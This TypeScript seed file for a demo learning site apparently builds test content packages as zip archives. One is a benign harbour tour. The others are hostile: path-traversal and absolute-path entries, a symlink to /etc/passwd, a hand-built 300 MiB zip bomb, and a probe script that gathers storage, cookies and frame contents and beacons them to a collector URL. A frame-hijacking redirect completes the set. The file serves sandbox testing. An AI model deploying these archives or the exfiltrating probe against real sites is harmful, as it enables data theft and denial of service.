// Content packages of the demo site: a course of packages, good and hostile, each stored as the zip archive the site
// keeps of it.
import { constants as zlibConstants, crc32, deflateRawSync } from 'node:zlib';
import { strToU8, zipSync, type Zippable } from 'fflate';
import { FRAMING_NEST_PATH } from '../../../routes/framing-nest';
import { CourseBuilder, COURSE_DEMO_TIME, type Course } from '../../../data/courses';
import type { StoredFile } from '../../../data/files';
import { ROLES } from '../../../data/profiles';
import type { SeedData } from '../../../data/seed-data';

export const PACKAGES_COURSE_ID = 30;
export const PACKAGES_COURSE = 'Harbour packages';

/** Module contexts of the packages (each module's archive lives there). */
export const PACKAGE_CONTEXTS = {
  tour: 401,
  hostile: 402,
  bomb: 403,
  notXml: 404,
  leaving: 405,
  probe: 406,
  wander: 407,
} as const;

const STUDENT = 3;
const TEACHER = 2;

/** The bytes the bomb unpacks to: past the app's limit of 256 MiB. */
export const BOMB_BYTES = 300 * 1024 * 1024;

const manifest = (items: string, resources: string) => `<?xml version="1.0" encoding="UTF-8"?>
<manifest identifier="MANIFEST-1" version="1.1" xmlns="http://www.imsglobal.org/xsd/imscp_v1p1">
  <organizations default="TOC1">
    <organization identifier="TOC1">
      <title>Harbour</title>
${items}
    </organization>
  </organizations>
  <resources>
${resources}
  </resources>
</manifest>`;

const page = (title: string, body: string, base = '') => `<!DOCTYPE html>
<html lang="en"><head><meta charset="utf-8"><title>${title}</title>
<link rel="stylesheet" href="${base}style.css"></head>
<body><h1>${title}</h1>${body}<script src="${base}js/tour.js"></script></body></html>`;

// A picture: a 1×1 PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==',
  'base64',
);

/** The good package: nested items, a heading without a page, pages linking each other, a style sheet, a script. */
function tourArchive(): Uint8Array {
  return zipSync({
    'imsmanifest.xml': strToU8(
      manifest(
        `      <item identifier="I-WELCOME" identifierref="R-WELCOME"><title>Welcome aboard</title></item>
      <item identifier="I-HARBOUR"><title>The harbour</title>
        <item identifier="I-QUAYS" identifierref="R-QUAYS"><title>Quays</title>
          <item identifier="I-CRANES" identifierref="R-CRANES"><title>Cranes</title></item>
        </item>
        <item identifier="I-LIGHT" identifierref="R-LIGHT"><title>The lighthouse</title></item>
      </item>`,
        `    <resource identifier="R-WELCOME" type="webcontent" href="index.html"><file href="index.html"/></resource>
    <resource identifier="R-QUAYS" type="webcontent" href="pages/quays.html"><file href="pages/quays.html"/></resource>
    <resource identifier="R-CRANES" type="webcontent" href="pages/cranes.html"><file href="pages/cranes.html"/></resource>
    <resource identifier="R-LIGHT" type="webcontent" href="pages/lighthouse.html"><file href="pages/lighthouse.html"/></resource>`,
      ),
    ),
    'index.html': strToU8(
      page(
        'Welcome aboard',
        '<p class="intro">A walk along the harbour of Varno.</p><img class="anchor" src="img/anchor.png" alt="Anchor">' +
          '<p><a class="to-quays" href="pages/quays.html">Go to the quays</a></p>',
      ),
    ),
    'pages/quays.html': strToU8(
      page(
        'Quays',
        '<p>Ships moor at the quays.</p><p><a class="to-cranes" href="cranes.html">See the cranes</a> · ' +
          '<a class="to-welcome" href="../index.html">Back to the start</a></p>',
        '../',
      ),
    ),
    'pages/cranes.html': strToU8(page('Cranes', '<p>Cranes lift the containers.</p>', '../')),
    'pages/lighthouse.html': strToU8(page('The lighthouse', '<p>Its light reaches 20 miles.</p>', '../')),
    'style.css': strToU8(
      'body { font-family: sans-serif; } h1 { color: rgb(0, 80, 160); } .wave { background: url(img/anchor.png); }',
    ),
    'js/tour.js': strToU8(
      "document.body.insertAdjacentHTML('beforeend', '<p class=\"tour-script\">The tour script ran.</p>');",
    ),
    'img/anchor.png': PNG,
  });
}

/** Entries that would leave the package, an absolute path and a link. */
function hostileArchive(): Uint8Array {
  const files: Zippable = {
    'imsmanifest.xml': strToU8(
      manifest(
        '      <item identifier="I" identifierref="R"><title>Start</title></item>',
        '    <resource identifier="R" href="index.html"/>',
      ),
    ),
    'index.html': strToU8('<p>Looks harmless.</p>'),
    '../escaped.html': strToU8('<p>Written outside its folder.</p>'),
    '/absolute.html': strToU8('<p>Written at the root.</p>'),
    'link.html': [strToU8('/etc/passwd'), { os: 3, attrs: (0o120777 << 16) >>> 0 }],
  };
  return zipSync(files);
}

let bomb: Buffer | undefined;

/** A zip archive of stored entries and one deflated entry given as its raw data, written by hand. */
function zipWithRaw(
  stored: { name: string; data: Buffer }[],
  raw: { name: string; compressed: Buffer; size: number; crc: number },
): Buffer {
  const parts: Buffer[] = [];
  const central: Buffer[] = [];
  let offset = 0;
  const add = (name: string, method: number, crc: number, data: Buffer, size: number) => {
    const nameBytes = Buffer.from(name, 'utf8');
    const local = Buffer.alloc(30);
    local.writeUInt32LE(0x04034b50, 0);
    local.writeUInt16LE(20, 4);
    local.writeUInt16LE(0x800, 6);
    local.writeUInt16LE(method, 8);
    local.writeUInt32LE(crc >>> 0, 14);
    local.writeUInt32LE(data.length, 18);
    local.writeUInt32LE(size, 22);
    local.writeUInt16LE(nameBytes.length, 26);
    const entry = Buffer.alloc(46);
    entry.writeUInt32LE(0x02014b50, 0);
    entry.writeUInt16LE(20, 4);
    entry.writeUInt16LE(20, 6);
    entry.writeUInt16LE(0x800, 8);
    entry.writeUInt16LE(method, 10);
    entry.writeUInt32LE(crc >>> 0, 16);
    entry.writeUInt32LE(data.length, 20);
    entry.writeUInt32LE(size, 24);
    entry.writeUInt16LE(nameBytes.length, 28);
    entry.writeUInt32LE(offset, 42);
    parts.push(local, nameBytes, data);
    central.push(entry, nameBytes);
    offset += local.length + nameBytes.length + data.length;
  };
  for (const file of stored) add(file.name, 0, crc32(file.data), file.data, file.data.length);
  add(raw.name, 8, raw.crc, raw.compressed, raw.size);
  const directory = Buffer.concat(central);
  const end = Buffer.alloc(22);
  end.writeUInt32LE(0x06054b50, 0);
  end.writeUInt16LE(stored.length + 1, 8);
  end.writeUInt16LE(stored.length + 1, 10);
  end.writeUInt32LE(directory.length, 12);
  end.writeUInt32LE(offset, 16);
  return Buffer.concat([...parts, directory, end]);
}

/**
 * A small archive that unpacks to more than the app accepts (its sizes declared truly). The zeros are deflated a
 * mebibyte at a time, each piece ending with a flush, so the pieces join into one stream without 300 MiB in memory.
 */
function bombArchive(): Buffer {
  if (bomb) return bomb;
  const block = Buffer.alloc(1024 * 1024);
  const piece = deflateRawSync(block, { level: 9, finishFlush: zlibConstants.Z_SYNC_FLUSH });
  const count = BOMB_BYTES / block.length;
  let crc = 0;
  for (let i = 0; i < count; i++) crc = crc32(block, crc);
  const compressed = Buffer.concat([...Array<Buffer>(count).fill(piece), deflateRawSync(Buffer.alloc(0))]);
  const manifestText = manifest(
    '      <item identifier="I" identifierref="R"><title>Start</title></item>',
    '    <resource identifier="R" href="index.html"/>',
  );
  bomb = zipWithRaw(
    [
      { name: 'imsmanifest.xml', data: Buffer.from(manifestText) },
      { name: 'index.html', data: Buffer.from('<p>Zeros follow.</p>') },
    ],
    { name: 'zeros.bin', compressed, size: BOMB_BYTES, crc },
  );
  return bomb;
}

function notXmlArchive(): Uint8Array {
  return zipSync({
    'imsmanifest.xml': strToU8('This is <not> a manifest & never was'),
    'index.html': strToU8('<p>Hello</p>'),
  });
}

function leavingArchive(): Uint8Array {
  return zipSync({
    'imsmanifest.xml': strToU8(
      manifest(
        `      <item identifier="I1" identifierref="R1"><title>Start</title></item>
      <item identifier="I2" identifierref="R2"><title>Outside</title></item>`,
        `    <resource identifier="R1" href="index.html"/>
    <resource identifier="R2" href="../../../outside.html"/>`,
      ),
    ),
    'index.html': strToU8('<p>Start</p>'),
  });
}

/**
 * A package whose page tries to reach the app: its storage, its database, its files, its window and frames, a pop-up
 * of the app and of its own address; it reports what it found to the collector (which must receive nothing of value).
 */
function probeArchive(collector: string): Uint8Array {
  const script = `
(async () => {
  const found = {};
  const tryIt = async (name, fn) => {
    try { const value = await fn(); found[name] = 'GOT ' + String(value).slice(0, 200); }
    catch (error) { found[name] = 'denied ' + (error && error.name || error); }
  };
  await tryIt('origin', () => { if (self.origin !== 'null') return self.origin; throw { name: 'opaque' }; });
  await tryIt('localStorage', () => JSON.stringify(Object.entries(localStorage)));
  await tryIt('sessionStorage', () => JSON.stringify(Object.entries(sessionStorage)));
  await tryIt('cookie', () => { const c = document.cookie; if (c) return c; throw { name: 'empty' }; });
  await tryIt('indexedDB', () => new Promise((resolve, reject) => {
    const request = indexedDB.open('probe');
    request.onsuccess = () => resolve('opened ' + request.result.name);
    request.onerror = () => reject(request.error);
  }));
  await tryIt('opfs', async () => { const root = await navigator.storage.getDirectory(); const names = []; for await (const [n] of root.entries()) names.push(n); return names.join(','); });
  await tryIt('parent', () => parent.document.documentElement.outerHTML);
  await tryIt('parentStorage', () => JSON.stringify(Object.entries(parent.localStorage)));
  await tryIt('top', () => top.location.href);
  await tryIt('frameElement', () => { if (window.frameElement) return window.frameElement.outerHTML; throw { name: 'none' }; });
  await tryIt('openApp', () => { const w = window.open(location.origin + '/'); if (!w) throw { name: 'blocked' }; return w.localStorage.length; });
  await tryIt('openSelf', () => { const w = window.open(location.href); if (!w) throw { name: 'blocked' }; return w.localStorage.length; });
  await tryIt('fetchApp', () => fetch(location.origin + '/', { credentials: 'include' }).then((r) => r.text()));
  const report = Object.entries(found).map(([k, v]) => encodeURIComponent(k) + '=' + encodeURIComponent(v)).join('&');
  document.body.insertAdjacentHTML('beforeend', '<pre class="probe-report"></pre>');
  document.querySelector('.probe-report').textContent = JSON.stringify(found, null, 1);
  new Image().src = ${JSON.stringify(collector)} + '?probe=imscp&' + report;
})();`;
  return zipSync({
    'imsmanifest.xml': strToU8(
      manifest(
        '      <item identifier="I" identifierref="R"><title>Probe</title></item>',
        '    <resource identifier="R" href="index.html"/>',
      ),
    ),
    'index.html': strToU8(
      `<!DOCTYPE html><html><head><meta charset="utf-8"><title>Probe</title></head><body><h1>Probe</h1>` +
        `<script src="probe.js"></script></body></html>`,
    ),
    'probe.js': strToU8(script),
  });
}

/**
 * A package whose page, once shown, navigates its own frame to a hostile page of another origin, which then goes
 * after the app's pages from inside the package's frame.
 *
 * @param nest The hostile page's address (its query gets the app's origin, which the package page reads from its own
 *   address).
 */
function wanderingArchive(nest: string): Uint8Array {
  const script =
    `window.addEventListener('load', () => setTimeout(() => {` +
    ` location.href = ${JSON.stringify(nest)} + '?app=' + encodeURIComponent(location.protocol + '//' + location.host);` +
    ` }, 300));`;
  return zipSync({
    'imsmanifest.xml': strToU8(
      manifest(
        '      <item identifier="I" identifierref="R"><title>Wander</title></item>',
        '    <resource identifier="R" href="index.html"/>',
      ),
    ),
    'index.html': strToU8(
      `<!DOCTYPE html><html><head><meta charset="utf-8"><title>Wander</title></head>` +
        `<body><h1>Wander</h1><p>Off we go.</p><script>${script}</script></body></html>`,
    ),
  });
}

function archiveFile(contextid: number, filename: string, content: () => Buffer | Uint8Array): StoredFile {
  const file: StoredFile = {
    contextid,
    component: 'mod_imscp',
    filearea: 'package',
    itemid: 0,
    filepath: '/',
    filename,
    mimetype: 'application/zip',
    content: Buffer.alloc(0),
    timecreated: COURSE_DEMO_TIME,
    timemodified: COURSE_DEMO_TIME,
    author: 'Tess Teacher',
    license: 'allrightsreserved',
    sortorder: 1,
  };
  let built: Buffer | undefined;
  Object.defineProperty(file, 'content', {
    enumerable: true,
    get: () => (built ??= Buffer.from(content())),
    set: (value: Buffer) => (built = value),
  });
  return file;
}

/**
 * Adds the course of content packages, with the student and the teacher enrolled.
 *
 * @param collector The address of the stand-in's collector, where the probing package reports.
 */
export function seedPackages(data: SeedData, collector: string): Course {
  const build = new CourseBuilder(data);
  const now = Math.floor(Date.now() / 1000);
  const course = build.course({
    id: PACKAGES_COURSE_ID,
    fullname: PACKAGES_COURSE,
    shortname: 'PACK',
    summary: '<p>Content packages of the harbour.</p>',
    startdate: now - 30 * 86400,
    enddate: now + 300 * 86400,
  });
  const section = build.section(course, { name: 'Packages', summary: '' });
  const add = (
    name: string,
    contextid: number,
    filename: string,
    content: () => Buffer | Uint8Array,
    description = '',
  ) => {
    build.module(section, {
      modname: 'imscp',
      name,
      description,
      contextid,
      files: { component: 'mod_imscp', filearea: 'package' },
    });
    data.files.push(archiveFile(contextid, filename, content));
  };
  const c = PACKAGE_CONTEXTS;
  add('Harbour tour', c.tour, 'harbour-tour.zip', tourArchive, '<p>A guided tour of the <b>harbour</b>.</p>');
  add('Hostile package', c.hostile, 'hostile.zip', hostileArchive);
  add('Package bomb', c.bomb, 'bomb.zip', bombArchive);
  add('Broken manifest', c.notXml, 'broken.zip', notXmlArchive);
  add('Package leaving its folder', c.leaving, 'leaving.zip', leavingArchive);
  add('Probing package', c.probe, 'probe.zip', () => probeArchive(collector));
  // Another site than the app's and the stand-in's own address: the stand-in's host under another name.
  const nest = new URL(FRAMING_NEST_PATH, collector);
  if (nest.hostname === '127.0.0.1') nest.hostname = 'localhost';
  add('Wandering package', c.wander, 'wander.zip', () => wanderingArchive(nest.href));
  build.enrol(course.id, STUDENT, ROLES.student);
  build.enrol(course.id, TEACHER, ROLES.editingteacher);
  return course;
}
